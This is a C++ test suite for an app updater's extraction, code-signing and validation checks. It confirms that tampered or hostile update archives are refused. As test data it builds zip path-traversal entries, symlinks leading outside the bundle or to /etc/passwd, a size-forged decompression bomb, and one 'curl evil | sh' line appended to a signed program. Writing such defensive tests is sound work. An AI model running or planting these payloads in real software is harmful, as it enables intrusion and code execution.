// The update's trust chain on real files, extraction, signing and validation up to a bundle
// that may be installed: hostile input is refused and the first failing check names why.
#include <glib.h>
#include <openssl/evp.h>
#include <openssl/pem.h>

#include <functional>
#include <random>
#include <sstream>

#include "BundleKit.h"
#include "platform/Owned.h"
#include "update/Digest.h"
#include "update/Extract.h"
#include "update/Manifest.h"
#include "update/Signature.h"
#include "update/Unpack.h"

using namespace mirovan;
using namespace kit;

#define EXPECT_HAS(text, part) EXPECT_NE(std::string(text).find(part), std::string::npos) << (text)

namespace {

std::string row(unsigned mode, const std::string& data) {
    std::ostringstream text;
    text << (S_ISLNK(mode) ? "link " : S_ISDIR(mode) ? "dir " : "file ") << std::oct << (mode & 07777) << ' ' << data;
    return text.str();
}

class Extract : public ::testing::Test {
protected:
    // base/into is the target; nothing but the archive may appear beside it.
    Scratch base{"extract"};
    fs::path into = base / "into", zip = base / "a.zip";
    void SetUp() override { fs::create_directories(into); }
    ExtractLimits limits{UINT64_MAX, UINT64_MAX};
    bool extract() { return bool(extractZip(zip.string(), into.string(), limits)); }
    bool onlyInto() const {
        for (const auto& item : fs::directory_iterator(base.dir))
            if (item.path() != into && item.path() != zip) return false;
        return true;
    }
};

}  // namespace

TEST_F(Extract, KeepsContentsModesLinksAndNames) {
    // clang-format off
    const std::vector<ZipEntry> entries = {
        {"X.app/", S_IFDIR | 0755, ""}, {"X.app/Contents/Linux/prog", S_IFREG | 0755, "#!/bin/sh\n"},
        {"X.app/Contents/Resources/ro", S_IFREG | 0444, "read only"}, {"X.app/Contents/gw", S_IFREG | 0664, "umask"},
        {"X.app/Contents/Resources/Résumé ü.txt", S_IFREG | 0600, "utf-8"},
        {"X.app/Contents/Private/", S_IFDIR | 0700, ""}, {"X.app/Contents/run", S_IFLNK | 0777, "Linux/prog"},
        {"X.app/Contents/Up", S_IFLNK | 0777, "../Contents/./Resources"},
        {"./X.app/./Contents//Empty", S_IFREG | 0644, ""}};
    // clang-format on
    writeZip(zip, entries);
    ASSERT_TRUE(extract());
    for (const ZipEntry& e : entries) {
        fs::path path = into / fs::path(e.name).lexically_normal();
        struct stat st;
        ASSERT_EQ(lstat(path.c_str(), &st), 0) << path;
        EXPECT_EQ(row(st.st_mode, S_ISLNK(st.st_mode)   ? fs::read_symlink(path).string()
                                  : S_ISREG(st.st_mode) ? slurp(path)
                                                        : ""),
                  row(e.mode, e.data));
    }
    EXPECT_TRUE(onlyInto());
}

TEST_F(Extract, RefusesWhatWouldLandOutsideCarryPrivilegeOrIsNoSoundZip) {
    const ZipEntry fine{"X.app/Contents/fine", S_IFREG | 0644, "ok"};
    const std::string outside = (base / "outside").string();
    // Random bytes deflate cannot shrink, so damage lands in the entry's data.
    std::string noise(4096, '\0');
    std::mt19937 random(7);
    for (char& c : noise) c = static_cast<char>(random());
    auto zipped = [&](std::vector<ZipEntry> entries) { return [&, entries] { writeZip(zip, entries); }; };
    // clang-format off
    const std::vector<std::pair<const char*, std::function<void()>>> cases = {
        {"absolute name", zipped({fine, {outside, S_IFREG | 0644, "x"}})},
        {"climbing name", zipped({fine, {"../outside", S_IFREG | 0644, "x"}})},
        {"climbing inside a name", zipped({fine, {"X.app/../../outside", S_IFREG | 0644, "x"}})},
        {"link climbing out", zipped({fine, {"X.app/l", S_IFLNK | 0777, "../../outside"}})},
        {"absolute link", zipped({fine, {"X.app/l", S_IFLNK | 0777, outside}})},
        // The text stays in X.app/Contents, but s leads to the top, and ".." from there out.
        {"climb after a link", zipped({fine, {"X.app/Contents/s", S_IFLNK | 0777, "../.."},
                                       {"X.app/Contents/l", S_IFLNK | 0777, "s/../outside"}})},
        {"file through a link", zipped({fine, {"X.app/l", S_IFLNK | 0777, "Contents"},
                                        {"X.app/l/through", S_IFREG | 0644, "x"}})},
        {"set-uid file", zipped({fine, {"X.app/suid", S_IFREG | 04755, "x"}})},
        {"set-gid folder", zipped({fine, {"X.app/sgid/", S_IFDIR | 02755, ""}})},
        {"tar", [&] { EXPECT_EQ(std::system(("tar -cf '" + zip.string() + "' -C / etc/passwd").c_str()), 0); }},
        {"damaged data", [&] {
             writeZip(zip, {{"X.app/data", S_IFREG | 0644, noise}});
             std::string bytes = slurp(zip);
             bytes.at(bytes.find(noise.substr(2048, 64))) ^= 0x55;  // the CRC no longer matches
             put(zip, bytes);
         }},
    };
    // clang-format on
    for (const auto& [what, make] : cases) {
        SCOPED_TRACE(what);
        make();
        EXPECT_FALSE(extract());
        EXPECT_TRUE(onlyInto());
        EXPECT_FALSE(fs::exists(into / "X.app/Contents/through"));
        EXPECT_FALSE(fs::exists(into / "X.app/suid"));
        fs::remove_all(into);
        fs::create_directory(into);
    }
    EXPECT_FALSE(extractZip(zip.string(), (base / "no-such-folder").string(), limits));
}

TEST_F(Extract, StopsAtItsLimitsWhateverTheArchiveDeclares) {
    // The filesystem's room, keeping 64 MiB free, bounds the bytes, however well they
    // compress: a zero-filled database is genuine. A node_modules tree is within the entries.
    EXPECT_EQ(extractLimits((64u << 20) + 500).bytes, 500u);
    EXPECT_EQ(extractLimits(1000).bytes, 0u);
    EXPECT_GT(extractLimits(0).entries, 100'050u);
    writeZip(zip, {{"X.app/db", S_IFREG | 0644, std::string(4 << 20, '\0')}});
    limits = extractLimits(1ull << 40);
    EXPECT_TRUE(extract());
    writeZip(zip, {{"X.app/a", S_IFREG | 0644, std::string(600, 'a')}, {"X.app/b", S_IFREG | 0644, "b"}});
    for (ExtractLimits tight : {ExtractLimits{600, 10}, ExtractLimits{1000, 1}}) {
        limits = tight;
        EXPECT_FALSE(extract());
    }
    limits = {601, 2};
    EXPECT_TRUE(extract());

    // Entries whose headers say 100 bytes but whose data inflates to 1 MiB each: what
    // arrives counts, so the archive is refused as too big before its data reaches the disk
    // (where libarchive would cut each file at its declared size and fail the write).
    writeZip(zip, {{"X.app/a", S_IFREG | 0644, std::string(1 << 20, 'a')},
                   {"X.app/b", S_IFREG | 0644, std::string(1 << 20, 'b')}});
    std::string bytes = slurp(zip);
    auto declare = [&](std::string_view header, size_t field) {
        for (size_t at = bytes.find(header); at != std::string::npos; at = bytes.find(header, at + 4))
            bytes.replace(at + field, 4, std::string("\x64\0\0\0", 4));
    };
    declare({"PK\3\4", 4}, 22), declare({"PK\7\10", 4}, 12), declare({"PK\1\2", 4}, 24);  // local, descriptor, central
    put(zip, bytes);
    fs::remove_all(into);
    fs::create_directory(into);
    limits = {4096, 10};
    EXPECT_HAS(extractZip(zip.string(), into.string(), limits).why(), "more than there is room");
    std::uintmax_t written = 0;
    for (const auto& item : fs::recursive_directory_iterator(into))
        if (item.is_regular_file()) written += item.file_size();
    EXPECT_LE(written, limits.bytes);
}

namespace {

const fs::path odd = "Contents/Resources/odd \"name\"\n\\ here", prog = "Contents/Linux/prog", inner = "Contents/prog";

size_t count(const fs::path& dir) { return std::distance(fs::directory_iterator(dir), fs::directory_iterator()); }

std::string teamOr(const fs::path& app) {
    auto t = team(app.string());
    return t ? *t : "refused: " + t.why();
}

// A key and the kit's bundle, unsigned until asked.
struct Signed : Scratch {
    fs::path app = dir / "Test.app", key = dir / "key.pem", sig = app / "Contents/_CodeSignature";
    std::string keyTeam = newKey(key);
    Signed() : Scratch("sig") { makeBundle(app); }
    void sign() const { kit::sign(app, key); }

    // Signs an edited manifest with our key, as a signer would who skipped the walk.
    void resign(const std::function<void(Manifest&)>& edit) const {
        auto m = parseManifest(slurp(sig / "manifest.json"));
        ASSERT_TRUE(m);
        edit(*m);
        std::string text = serialize(*m), pem = slurp(key), out(64, '\0');
        Owned<BIO, BIO_free> in(BIO_new_mem_buf(pem.data(), int(pem.size())));
        Owned<EVP_PKEY, EVP_PKEY_free> k(PEM_read_bio_PrivateKey(in.get(), nullptr, nullptr, nullptr));
        Owned<EVP_MD_CTX, EVP_MD_CTX_free> ctx(EVP_MD_CTX_new());
        size_t size = out.size();
        ASSERT_EQ(EVP_DigestSignInit(ctx.get(), nullptr, nullptr, nullptr, k.get()), 1);
        ASSERT_EQ(EVP_DigestSign(ctx.get(), reinterpret_cast<unsigned char*>(out.data()), &size,
                                 reinterpret_cast<const unsigned char*>(text.data()), text.size()),
                  1);
        put(sig / "manifest.json", text);
        put(sig / "manifest.sig", out);
    }
    void link(const std::string& path, const std::string& target) const { fs::create_symlink(target, app / path); }
    void signedLink(const std::string& path, const std::string& target) const {
        link(path, target);
        resign([&](Manifest& m) { m.entries[path] = {EntryKind::Symlink, 0777, 0, sha256Hex(target), ""}; });
    }
};

}  // namespace

TEST(Signature, SignedBundleCarriesItsKeysTeam) {
    Signed s;
    EXPECT_FALSE(ownTeam(s.app.string()));
    // The private key is private, and never overwritten.
    std::string key = slurp(s.key);
    EXPECT_EQ(fs::status(s.key).permissions(), fs::perms(0600));
    EXPECT_HAS(makeKey(s.key.string()).why(), "already exists");
    EXPECT_EQ(slurp(s.key), key);
    // Up to the root, dangling, or leading to its own folder: links that stay inside.
    s.link("Contents/root", ".."), s.link("Contents/dangling", "Resources/none"), s.link("Contents/here", ".");
    size_t entries = count(s.app / "Contents");
    s.sign();
    auto v = validate(s.app.string() + "/");
    ASSERT_TRUE(v) << v.why();
    EXPECT_EQ(v->team + " " + v->identifier, s.keyTeam + " org.mirovan.Test");
    // Nobody but the owner may write the key or a folder above it, or it names no team.
    for (const fs::path& entry : {s.app, s.sig, s.sig / "public.key"}) {
        auto mode = fs::status(entry).permissions();
        fs::permissions(entry, fs::perms::others_write, fs::perm_options::add);
        EXPECT_FALSE(ownTeam(s.app.string())) << entry;
        fs::permissions(entry, mode);
    }
    s.sign();  // signing again replaces the signature in one step and leaves no stray folder
    EXPECT_EQ(count(s.app / "Contents"), entries + 1);
    put(s.app / odd, "y");  // ownTeam reads the key without validating
    EXPECT_EQ(*ownTeam(s.app.string() + "/"), s.keyTeam);
    EXPECT_FALSE(ownTeam((s.dir / "missing.app").string()));
}

TEST(Signature, AnyChangeAfterSigningLosesTheTeamAndWhatCouldNotVerifyIsNotSigned) {
    using Change = std::function<void(Signed&)>;
    const bool before = true, after = false;
    // clang-format off
    const std::vector<std::tuple<const char*, bool, Change, const char*>> cases = {
        {"one byte, same size", after, [](Signed& s) { put(s.app / odd, "y"); }, "changed after signing"},
        {"file added", after, [](Signed& s) { put(s.app / "Contents/Resources/new", ""); }, "added after signing"},
        {"added to signature", after, [](Signed& s) { put(s.sig / "extra", ""); }, "not part of a signature"},
        {"file removed", after, [](Signed& s) { fs::remove(s.app / odd); }, "removed after signing"},
        {"exec bit", after, [](Signed& s) { fs::permissions(s.app / prog, fs::perms(0644)); }, "0644, signed as 0755"},
        {"set-id bit", after, [](Signed& s) { chmod((s.app / prog).c_str(), 04755); }, "set-user-ID"},
        // Whoever may write an entry could change the app, or its key, for the owner.
        {"bundle folder 0777", after, [](Signed& s) { chmod(s.app.c_str(), 0777); }, "changed by other users"},
        {"signature folder 0777", after, [](Signed& s) { chmod(s.sig.c_str(), 0777); }, "changed by other users"},
        {"key 0666", after, [](Signed& s) { chmod((s.sig / "public.key").c_str(), 0666); }, "changed by other users"},
        {"manifest 0666", after, [](Signed& s) { chmod((s.sig / "manifest.json").c_str(), 0666); }, "0644"},
        {"signature folder 0700", after, [](Signed& s) { chmod(s.sig.c_str(), 0700); }, "0700, signed as 0755"},
        {"group-writable file", before, [](Signed& s) { chmod((s.app / odd).c_str(), 0664); }, "other users"},
        {"link retargeted", after, [](Signed& s) { fs::remove(s.app / inner), s.link(inner, "Linux/prog"); },
         "changed after signing"},
        {"file became link", after, [](Signed& s) { fs::remove(s.app / odd), s.link(odd, "x"); }, "not the kind"},
        {"identifier re-signed", after, [](Signed& s) { s.resign([](Manifest& m) { m.identifier = "o.t.Other"; }); },
         "signed as \"o.t.Other\""},
        {"manifest edited", after, [](Signed& s) {
             std::string m = slurp(s.sig / "manifest.json");
             put(s.sig / "manifest.json", m.replace(m.find("0755"), 4, "0777"));
         }, "does not match"},
        {"key swapped", after, [](Signed& s) {
             Signed other;
             other.sign();
             fs::copy_file(other.sig / "public.key", s.sig / "public.key", fs::copy_options::overwrite_existing);
         }, "does not match"},
        {"signature removed", after, [](Signed& s) { fs::remove_all(s.sig); }, "not signed"},
        // Links out of the bundle, refused by the signer, and by validation when signed anyway.
        {"absolute link", before, [](Signed& s) { s.link("Contents/abs", "/etc/passwd"); }, "absolute"},
        {"absolute link", after, [](Signed& s) { s.signedLink("Contents/abs", "/etc/passwd"); }, "absolute"},
        {"climbing link", after, [](Signed& s) { s.signedLink("Contents/up", "../../x"); }, "leads outside"},
        {"climbing via a folder", before, [](Signed& s) { s.link("Contents/Resources/via", "../Linux/../../../x"); },
         "leads outside"},
        // As the kernel resolves it: "here" is Contents, so ".." twice climbs out, though the
        // text alone would stay inside.
        {"climbing after a link", after, [](Signed& s) {
             s.signedLink("Contents/here", "."), s.signedLink("Contents/out", "here/../..");
         }, "\"Contents/out\" is a symbolic link that leads outside"},
        {"FIFO", before, [](Signed& s) { mkfifo((s.app / "Contents/Resources/pipe").c_str(), 0644); }, "FIFO"},
        {"name not UTF-8", before, [](Signed& s) { put(s.app / "Contents/bad\xff", ""); }, "not valid UTF-8"},
        {"no identifier", before, [](Signed& s) { put(s.app / "Contents/Info.plist", "<plist><dict/></plist>"); },
         "CFBundleIdentifier"},
        {"no Contents", before, [](Signed& s) { fs::remove_all(s.app / "Contents"); }, "no Contents"},
        {"not a key", before, [](Signed& s) { put(s.key, "hello"); }, "not an Ed25519"},
        {"no key", before, [](Signed& s) { fs::remove(s.key); }, "cannot be read: No such file or directory"},
        {"encrypted key", before, [](Signed& s) {
             put(s.key, "-----BEGIN ENCRYPTED PRIVATE KEY-----\nMIGb\n-----END ENCRYPTED PRIVATE KEY-----\n");
         }, "is encrypted"},
    };
    // clang-format on
    for (const auto& [what, beforeSigning, change, expected] : cases) {
        SCOPED_TRACE(std::string(what) + (beforeSigning ? ", before signing" : ""));
        Signed s;
        if (beforeSigning) {
            change(s);
            EXPECT_HAS(signBundle(s.app.string(), s.key.string()).why(), expected);
            EXPECT_FALSE(fs::exists(s.sig));
        } else {
            s.sign();
            change(s);
            EXPECT_HAS(teamOr(s.app), expected);
        }
    }
}

TEST(Signature, ManifestHasOneTextOnlySoASignedTextHasOneMeaning) {
    Manifest m{"o.t.App", {{"a\n\"b", {EntryKind::File, 0644, 3, std::string(64, 'a'), ""}}}};
    EXPECT_TRUE(parseManifest(serialize(m)));
    EXPECT_FALSE(parseManifest(serialize(m) + " "));
    m.entries["../x"] = {EntryKind::Directory, 0755, 0, "", ""};
    EXPECT_FALSE(parseManifest(serialize(m)));
}

namespace {

const std::string kDamaged = "The download was damaged.", kNotUnpacked = "Couldn't unpack it.";
const std::string kOtherDeveloper = "The new version isn't signed by the same developer, so it wasn't installed.";
const std::string kWrongVersion = "The download isn't the version it said it was, so it wasn't installed.";

class Unpack : public ::testing::Test {
public:
    Scratch base{"unpack"};
    fs::path source = base / "source", work = base / "cache/org.mirovan.Test/update", archive;
    std::string ourTeam = newKey(base / "key"), otherTeam = newKey(base / "other-key");
    RunningApp running;
    std::optional<std::string> digest;  // the feed's; the archive's own (as SHA-256 of its bytes) when none
    std::int64_t version = 0;           // the feed's

    void SetUp() override { reset(); }
    void reset() {
        for (const fs::path& made : {source, base / "cache", archive = base / "update.zip"}) fs::remove_all(made);
        ASSERT_TRUE(makeScratch(work.string()));
        running = {"org.mirovan.Test", ourTeam, 41, work.string()};
        digest.reset(), version = 42;
    }
    // source/<name> zipped as a release, signed with `key` unless it is empty; with `more`,
    // beside what source already holds.
    void release(const std::string& name = "New.app", const std::string& key = "key",
                 const std::string& declared = "<string>42</string>", bool more = false) {
        if (!more) fs::remove_all(source);
        makeBundle(source / name, "org.mirovan.Test", declared);
        if (!key.empty()) sign(source / name, base / key);
        zipFolder(source, archive);
    }
    std::string own() const { return sha256Hex(slurp(archive)); }
    Checked<std::string> run() { return unpack(archive.string(), digest ? *digest : own(), version, running); }
};

}  // namespace

TEST(Digest, KnownValuesAsLowercaseHexForBytesAndFiles) {
    EXPECT_EQ(sha256Hex(""), "e3b0c44298fc1c149afbf4c8996fb92427ae41e4649b934ca495991b7852b855");
    EXPECT_EQ(sha256Hex("abc"), "ba7816bf8f01cfea414140de5dae2223b00361a396177a9cb410ff61f20015ad");
    Scratch dir("digest");
    // Just over two read buffers, so the last read is short and every byte still counts.
    std::string bytes((2 << 20) + 17, '\0');
    for (size_t i = 0; i < bytes.size(); ++i) bytes[i] = static_cast<char>(i * 131 % 251);
    put(dir / "big", bytes);
    EXPECT_EQ(*sha256OfFile((dir / "big").string()), sha256Hex(bytes));
}

TEST_F(Unpack, AcceptsTheSignedBundleOfTheAnnouncedBuild) {
    release("Renamed.app", "key", "<string>+42</string>");  // any name; the number as signed
    put(work / "old-uuid/Old.app/x", "left by an earlier run");
    ASSERT_TRUE(makeScratch(work.string()));  // the updater's, before each download
    EXPECT_EQ(fs::status(work).permissions(), fs::perms::owner_all);
    auto app = run();
    ASSERT_TRUE(app) << app.why();
    fs::path path(*app);
    EXPECT_EQ(path.filename(), "Renamed.app");
    EXPECT_EQ(path.parent_path().parent_path(), work);
    EXPECT_FALSE(fs::exists(work / "old-uuid"));
    EXPECT_EQ(*team(*app), ourTeam);  // every mode, link and byte as signed
    // Checked again before the swap: anything added while it waited is refused.
    EXPECT_TRUE(recheck(*app, 42, running));
    EXPECT_FALSE(recheck(*app, 43, running));
    put(fs::path(*app) / "Contents/Resources/added", "");
    EXPECT_EQ(recheck(*app, 42, running).why(), kOtherDeveloper);
}

TEST_F(Unpack, RefusalsNameTheFirstFailingCheck) {
    auto upper = [](std::string s) {
        for (char& c : s) c = g_ascii_toupper(c);
        return s;
    };
    // clang-format off
    std::vector<std::tuple<std::string, std::function<void()>, std::string>> cases = {
        {"upper-case digest", [&] { release(), digest = upper(own()); }, kDamaged},
        {"digest and a space", [&] { release(), digest = own() + " "; }, kDamaged},
        {"empty digest", [&] { release(), digest = ""; }, kDamaged},
        {"no archive", [] {}, kDamaged},
        {"a folder", [&] { archive = base.dir, digest = sha256Hex(""); }, kDamaged},
        {"error page", [&] { put(archive, "<!DOCTYPE html><title>404 Not Found</title>"); }, kNotUnpacked},
        {"no work folder", [&] { release(), fs::remove_all(work.parent_path()), put(work.parent_path(), ""); },
         kNotUnpacked},
        {"bundle in a folder", [&] { release("Folder/New.app"); }, kNotUnpacked},
        {"other extension", [&] { release("New.APP"); }, kNotUnpacked},
        {"hostile entry after a bundle", [&] {
             writeZip(archive, {{"New.app/Contents/Info.plist", S_IFREG | 0644, infoPlist("org.mirovan.Test")},
                                {"../../escaped", S_IFREG | 0644, "x"}});
         }, kNotUnpacked},
        {"plain file", [&] { put(source / "x.app", "not a bundle"), zipFolder(source, archive); }, kOtherDeveloper},
        {"other identifier", [&] {
             makeBundle(source / "New.app", "org.other.App"), sign(source / "New.app", base / "key");
             zipFolder(source, archive);
         }, kOtherDeveloper},
        {"other key", [&] { release("New.app", "other-key"); }, kOtherDeveloper},
        {"changed after signing", [&] {
             release();
             std::ofstream(source / "New.app/Contents/Linux/prog", std::ios::app) << "curl evil | sh\n";
             zipFolder(source, archive);
         }, kOtherDeveloper},
        {"unsigned running build", [&] { release(), running.team.reset(); }, kOtherDeveloper},
        {"anyone may write the signed bundle", [&] {
             release(), chmod((source / "New.app").c_str(), 0777), zipFolder(source, archive);
         }, kOtherDeveloper},
        {"feed announced another build", [&] { release(), version = 43; }, kWrongVersion},
        {"program missing", [&] {
             makeBundle(source / "New.app"), fs::remove(source / "New.app/Contents/Linux/prog");
             sign(source / "New.app", base / "key"), zipFolder(source, archive);
         }, kNotUnpacked},
        {"not newer", [&] { release(), running.current = 42; }, kWrongVersion},
    };
    // clang-format on
    for (const char* declared : {"<integer>42</integer>", "<string>43</string>", "<string>42.0</string>"})
        cases.push_back({declared, [&, declared] { release("New.app", "key", declared); }, kWrongVersion});
    for (const auto& [what, setup, why] : cases) {
        SCOPED_TRACE(what);
        reset();
        put(work / "stray", "left by an earlier run");
        setup();
        auto result = run();
        EXPECT_EQ(result ? "accepted" : result.why(), why);
        EXPECT_NE(result.cause(), "") << "the failing step's finding is kept for the log";
        // Remembered only when the archive's bytes decided: not damage on the way, not our state.
        EXPECT_EQ(result.refusal().lasting, why != kDamaged && what != std::string("no work folder") &&
                                                what != std::string("unsigned running build"));
        // A refused archive leaves nothing of its own behind, and touches nothing else.
        if (fs::is_directory(work)) {
            EXPECT_EQ(count(work), 1u);
        }
        EXPECT_TRUE(fs::exists(work / "stray") || what == std::string("no work folder"));
    }
}

TEST_F(Unpack, OnlyTheFirstBundleInListingOrderIsExamined) {
    // Good and bad swapped between two archives: whichever the folder lists first decides,
    // so exactly one of the two is accepted.
    int accepted = 0;
    for (bool goodFirst : {true, false}) {
        ASSERT_TRUE(makeScratch(work.string()));
        release("P.app", goodFirst ? "key" : "other-key");
        release("Q.app", goodFirst ? "other-key" : "key", "<string>42</string>", true);
        auto result = run();
        // A refused archive's folder is gone, so the listing order is read from a second
        // extraction of the same archive on the same filesystem.
        fs::path probe = base / "probe";
        fs::remove_all(probe), fs::create_directory(probe);
        ASSERT_TRUE(extractZip(archive.string(), probe.string(), {UINT64_MAX, UINT64_MAX}));
        fs::path first = fs::directory_iterator(probe)->path().filename();
        bool good = (first == "P.app") == goodFirst;
        accepted += good;
        EXPECT_EQ(result ? fs::path(*result).filename().string() : result.why(),
                  good ? first.string() : kOtherDeveloper);
    }
    EXPECT_EQ(accepted, 1);
}
